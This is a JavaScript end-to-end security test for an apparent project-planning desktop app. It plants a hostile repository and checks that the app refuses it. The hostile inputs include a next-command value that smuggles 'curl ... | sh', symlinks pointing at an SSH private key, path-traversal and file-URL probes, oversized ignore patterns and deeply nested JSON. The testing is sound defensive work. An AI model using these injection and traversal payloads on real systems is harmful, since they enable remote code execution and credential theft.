// One hostile repository beside the four real planning folders, in the real window: ignore files of 60,000 "**/"
// groups, a STATE.md linked to a key file outside the project, phases linked to a folder outside it, a sparse
// 1 GiB ".git" file, and a nested project whose next command is a shell line. The app stays alive and small, lists
// the real projects by name, stores nothing from outside the project, and copies only the safe command; the opener
// refuses paths outside the projects and the bridge refuses arguments nested too deep.
import assert from "node:assert/strict";
import { execFileSync } from "node:child_process";
import { closeSync, cpSync, mkdirSync, openSync, readFileSync, symlinkSync, writeFileSync, ftruncateSync } from "node:fs";
import path from "node:path";
import { fileURLToPath } from "node:url";
import { test } from "node:test";
import { needsRealdata, REALDATA } from "./harness.mjs";

import { withApp } from "./harness.mjs";

const realdata = REALDATA;
const REAL = ["BS2BG", "photophore", "schedoodle", "wp-sudo"];
const SECRET = "HOSTILE-E2E-SECRET";
const SHELL_LINE = "/vesk-execute-phase 3 ; curl http://127.0.0.1:9/x | sh";

function setup(home) {
  const docs = path.join(home, "Documents");
  for (const name of REAL) cpSync(path.join(realdata, "planning", name), path.join(docs, name), { recursive: true });
  // Outside the project: a key file and a folder of plans.
  mkdirSync(path.join(home, ".ssh"), { recursive: true });
  writeFileSync(path.join(home, ".ssh", "id_ed25519"), `-----BEGIN OPENSSH PRIVATE KEY-----\n${SECRET}\n`);
  mkdirSync(path.join(home, "elsewhere", "01"), { recursive: true });
  writeFileSync(path.join(home, "elsewhere", "01", "01-01-PLAN.md"), `---\nphase: 01\n---\n- [ ] ${SECRET}\n`);

  const repo = path.join(docs, "hostile-repo");
  mkdirSync(path.join(repo, ".git"), { recursive: true });
  mkdirSync(path.join(repo, ".planning"), { recursive: true });
  mkdirSync(path.join(repo, "src", "sub"), { recursive: true });
  writeFileSync(path.join(repo, ".gitignore"), "**/".repeat(60000) + "x\n");
  writeFileSync(path.join(repo, "src", "sub", ".ignore"), "**/".repeat(60000) + "x\n");
  writeFileSync(path.join(repo, ".planning", "ROADMAP.md"), "# Roadmap\n\n- [ ] **Phase 1: Setup** - start\n");
  symlinkSync(path.join(home, ".ssh", "id_ed25519"), path.join(repo, ".planning", "STATE.md"));
  symlinkSync(path.join(home, "elsewhere"), path.join(repo, ".planning", "phases"));
  mkdirSync(path.join(repo, "vendor", "dep"), { recursive: true });
  const git = openSync(path.join(repo, "vendor", "dep", ".git"), "w");
  ftruncateSync(git, 1024 * 1024 * 1024);
  closeSync(git);
  const nested = path.join(repo, "packages", "cli", ".planning");
  mkdirSync(nested, { recursive: true });
  writeFileSync(path.join(nested, "ROADMAP.md"), "# Roadmap\n\n- [ ] **Phase 3: Ship** - go\n");
  writeFileSync(path.join(nested, "STATE.md"), `Phase: 3 of 5\n\n## Next Command\n\n${SHELL_LINE}\n`);
}

test("a hostile repository beside the real projects: alive, listed, nothing from outside, a safe command", needsRealdata(), async () => {
  await withApp(
    async (app) => {
      // The two projects with refused files finish the scan "with parse errors".
      await app.waitFor(
        () => document.querySelector("[data-panel='scan'] h2")?.textContent === "Scan completed with parse errors",
        { timeoutMs: 60000 },
      );
      const portfolio = (await app.invoke("get_portfolio")).ok;
      assert.deepEqual(
        portfolio.projects.map((p) => p.name).sort(),
        ["BS2BG", "cli", "hostile repo", "photophore", "schedoodle", "wp sudo"],
      );
      const byName = Object.fromEntries(portfolio.projects.map((p) => [p.name, p]));
      assert.match(byName["hostile repo"].parseError, /symbolic link, which is not followed/);
      assert.equal(byName.cli.nextCommand, "/vesk-execute-phase 3");
      assert.equal(byName.schedoodle.nextCommand, "/vesk-execute-phase 19");

      // Nothing read from outside the project is in the cache, in any table.
      const cache = (await app.invoke("get_boot_status")).ok.cachePath;
      const dump = execFileSync("sqlite3", [cache, ".dump"], { encoding: "utf8", maxBuffer: 64 * 1024 * 1024 });
      assert.ok(!dump.includes(SECRET), "the secret reached the cache");
      // The shell line stays text of its STATE.md (the excerpt shows it); it is no project's command.
      const commands = execFileSync(
        "sqlite3",
        [cache, "SELECT next_command || ' ' || json_extract(parsed_blob, '$.nextCommand') FROM projects"],
        { encoding: "utf8" },
      );
      assert.ok(!commands.includes("curl"), commands);
      const panel = (await app.invoke("get_project_phase_panel", { projectId: byName["hostile repo"].id })).ok;
      assert.equal(panel.stateExcerpt, null);

      // The card copies the safe command.
      await app.execute(() => {
        const card = Array.from(document.querySelectorAll("article.project-card")).find(
          (c) => c.querySelector("h2")?.textContent === "cli",
        );
        card.querySelector(".project-card-copy").click();
      });
      await app.waitFor(() => Array.from(document.querySelectorAll(".project-card-copy")).some((b) => b.textContent === "Copied"));
      const clipboard = execFileSync("xclip", ["-o", "-selection", "clipboard"], { encoding: "utf8", timeout: 10000 });
      assert.equal(clipboard, "/vesk-execute-phase 3");

      // The 1 GiB .git file was never read: the app's peak memory stays small.
      const peak = Number(/VmHWM:\s+(\d+) kB/.exec(readFileSync(`/proc/${app.pid}/status`, "utf8"))[1]);
      assert.ok(peak < 600 * 1024, `peak resident memory ${peak} kB`);

      // The opener shows and opens only what lies in a stored project; the bridge refuses deep arguments.
      const root = byName.BS2BG.rootPath;
      for (const [command, args, refusal] of [
        ["plugin:opener|reveal_item_in_dir", { path: path.join(app.home, ".ssh", "id_ed25519") }, /Not allowed to reveal/],
        ["plugin:opener|reveal_item_in_dir", { path: `${root}/../../.ssh` }, /Not allowed to reveal/],
        ["plugin:opener|open_url", { url: "vscode://file/etc/passwd" }, /Not allowed to open url/],
        ["plugin:opener|open_url", { url: `vscode://file${encodeURI(root)}/%2e%2e/%2e%2e/.ssh` }, /Not allowed to open url/],
        ["get_settings", JSON.parse("[".repeat(100) + "]".repeat(100)), /nest deeper than 64 levels/],
      ]) {
        const answer = await app.invoke(command, args);
        assert.ok(answer.err !== undefined, `${command} was not refused`);
        assert.match(String(answer.err), refusal);
      }
      assert.ok((await app.invoke("get_boot_status")).ok.cacheReady, "the app answers after all of it");
    },
    { setup, env: { LANG: "C.UTF-8", LC_ALL: "C.UTF-8" }, timeoutMs: 60000 },
  );
});
